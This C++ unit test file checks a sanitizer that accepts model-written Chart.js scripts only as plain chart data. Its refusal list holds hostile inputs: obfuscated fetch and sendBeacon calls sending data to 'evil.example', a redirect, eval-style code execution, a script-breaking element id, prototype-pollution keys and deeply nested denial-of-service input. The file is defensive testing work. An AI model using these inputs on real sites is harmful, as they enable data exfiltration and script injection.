// Chart initialisations are read as data and written anew: the forms a model writes are read,
// anything that is more than chart creations on plain data is not, and what is written back
// reads back to itself.
#include "generation/smart_slide/chart_script.hpp"

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

namespace qv::generation {
namespace {

// "" when the script is refused, else the text written for it.
std::string rewritten(const std::string& source) {
  auto charts = read_chart_script(source);
  return charts ? write_chart_script(*charts) : "";
}

TEST(ChartScript, FormsThatModelsWriteAreReadAsData) {
  const struct {
    const char* name;
    std::string source;
    std::string written;
  } cases[] = {
      {"lookup by id", "new Chart(document.getElementById('chart-a1'), {type: 'bar'})",
       R"(new Chart(document.getElementById("chart-a1"), {"type":"bar"});)"},
      {"window.Chart, query selector and a context",
       "new window.Chart(document.querySelector(\"#chart-a1\").getContext('2d'), {});",
       R"(new Chart(document.getElementById("chart-a1"), {});)"},
      {"the id as text", "new Chart('chart-a1', {})", R"(new Chart(document.getElementById("chart-a1"), {});)"},
      {"invoked function with a declared canvas",
       "(function () {\n  const canvas = document.querySelector('#chart-3fa9c2');\n  new Chart(canvas, {data: {datasets: "
       "[{data: [1, -2, .5, 1e3, +4,]}]}, options: {responsive: false,},});\n})();",
       R"(new Chart(document.getElementById("chart-3fa9c2"), {"data":{"datasets":[{"data":[1,-2,0.5,1000.0,4]}]},"options":{"responsive":false}});)"},
      {"arrow function, context from a declared canvas, call inside the parentheses",
       "(() => { let c = document.getElementById('chart-x'); var ctx = c; new Chart(ctx, {a: null}) }());",
       R"(new Chart(document.getElementById("chart-x"), {"a":null});)"},
      {"named function and comments",
       "(function draw() { /* one chart */ new Chart('chart-x', {t: 'a // b'}); // done\n})()",
       R"(new Chart(document.getElementById("chart-x"), {"t":"a // b"});)"},
      {"two charts", "new Chart('chart-a', {}); new Chart('chart-b', {n: 1})",
       "new Chart(document.getElementById(\"chart-a\"), {});\nnew Chart(document.getElementById(\"chart-b\"), {\"n\":1});"},
      {"keys quoted, numbered and repeated", R"(new Chart('c', {"a b": 1, 2: true, a: 1, a: 2}))",
       R"(new Chart(document.getElementById("c"), {"a b":1,"2":true,"a":2});)"},
      {"escapes in texts", R"(new Chart('c', {t: 'it\'s \u00e9 \x41 \u{1F600} \ud83d\ude00 "q"'}))",
       R"(new Chart(document.getElementById("c"), {"t":"it's \u00e9 A \ud83d\ude00 \ud83d\ude00 \"q\""});)"},
      {"markup in a text cannot end the element",
       "new Chart('c', {t: '</script><script>alert(1)</script>&amp;'})",
       R"(new Chart(document.getElementById("c"), {"t":"\u003c/script\u003e\u003cscript\u003ealert(1)\u003c/script\u003e\u0026amp;"});)"},
  };
  for (const auto& c : cases) {
    const std::string out = rewritten(c.source);
    EXPECT_EQ(out, c.written) << c.name;
    EXPECT_EQ(rewritten(out), out) << c.name << ": the written text reads back to itself";
    EXPECT_TRUE(creates_chart(out)) << c.name;
  }
}

TEST(ChartScript, AnythingBeyondChartsOnPlainDataIsRefused) {
  const char* refused[] = {
      // the bypasses of the old list of forbidden words
      "new Chart('c', {}); self['fet'+'ch']('//evil.example')",
      "new Chart('c', {}); (0,fetch)('//evil.example')",
      "new Chart('c', {}); navigator['sendBeacon']('//evil.example', 1)",
      "new Chart('c', {}); location.href='//evil.example'",
      "new Chart('c', {}); setTimeout('alert(1)')",
      "new Chart('c', {}); [].constructor.constructor('alert(1)')()",
      // code inside the configuration
      "new Chart('c', {a: self['fet'+'ch']('x')})",
      "new Chart('c', {onClick: function () {}})",
      "new Chart('c', {onClick: () => 1})",
      "new Chart('c', {onClick() {}})",
      "new Chart('c', {get t() { return 1 }})",
      "new Chart('c', {[k]: 1})",
      "new Chart('c', {...window})",
      "new Chart('c', {t: `x`})",
      "new Chart('c', {t: window})",
      "new Chart('c', {t: undefined})",
      "new Chart('c', {t: NaN})",
      "new Chart('c', {t: 1 + 1})",
      "new Chart('c', {t: -'1'})",
      "new Chart('c', {t: /x/})",
      "new Chart('c', {t: 0x10})",
      "new Chart('c', {t: 010})",
      "new Chart('c', {t: '\\101'})",
      "new Chart('c', {t: [1,,2]})",
      "new Chart('c', {__proto__: {}})",
      "new Chart('c', {'constructor': 1})",
      "new Chart('c', {t: 'unterminated})",
      "new Chart('c', {t: '\\ud800'})",
      "new Chart('c', [1])",
      // the canvas argument
      "new Chart(top, {})",
      "new Chart(ctx, {})",
      "new Chart(document.getElementById('c' + x), {})",
      "new Chart(document.getElementById(\"c');alert(1);('\"), {})",
      "new Chart(document.querySelector('.c'), {})",
      "new Chart(document.getElementById('c').getContext('webgl'), {})",
      "new Chart(document.body, {})",
      "const c = top; new Chart(c, {})",
      // the statements around the charts
      "",
      "(function () { })();",
      "const c = document.getElementById('c');",
      "new Chart('c', {}); alert(1)",
      "alert(1); new Chart('c', {})",
      "new Chart('c', {})(1)",
      "new Chart('c', {}).destroy()",
      "x = new Chart('c', {})",
      "(function () { new Chart('c', {}) })",
      "(function (a) { new Chart('c', {}) })(1)",
      "document.addEventListener('DOMContentLoaded', function () { new Chart('c', {}) })",
      "new Chart('c', {}) /* unterminated",
      "new Chart('c', {t: 'é'}); é",
  };
  for (const char* source : refused) EXPECT_FALSE(read_chart_script(source).has_value()) << source;
}

TEST(ChartScript, ConfigurationsNestedAMillionDeepAreRefused) {
  // A million levels are refused for their length alone, a hundred thousand by the nesting limit.
  for (std::size_t depth : {300u, 100'000u, 1'000'000u}) {
    const std::string arrays = "new Chart('c', {d: " + std::string(depth, '[') + std::string(depth, ']') + "})";
    std::string objects = "new Chart('c', ";
    for (std::size_t i = 0; i < depth; ++i) objects += "{a: ";
    objects += "1";
    for (std::size_t i = 0; i < depth; ++i) objects += "}";
    objects += ")";
    EXPECT_FALSE(read_chart_script(arrays).has_value()) << depth;
    EXPECT_FALSE(read_chart_script(objects).has_value()) << depth;
  }
  EXPECT_FALSE(read_chart_script("new Chart('c', {t: '" + std::string(MAX_CHART_SCRIPT_BYTES, 'x') + "'})").has_value());
  // Within the limits the data stays whole.
  const std::string shallow = "new Chart('c', {d: " + std::string(200, '[') + std::string(200, ']') + "})";
  EXPECT_TRUE(read_chart_script(shallow).has_value());
}

}  // namespace
}  // namespace qv::generation
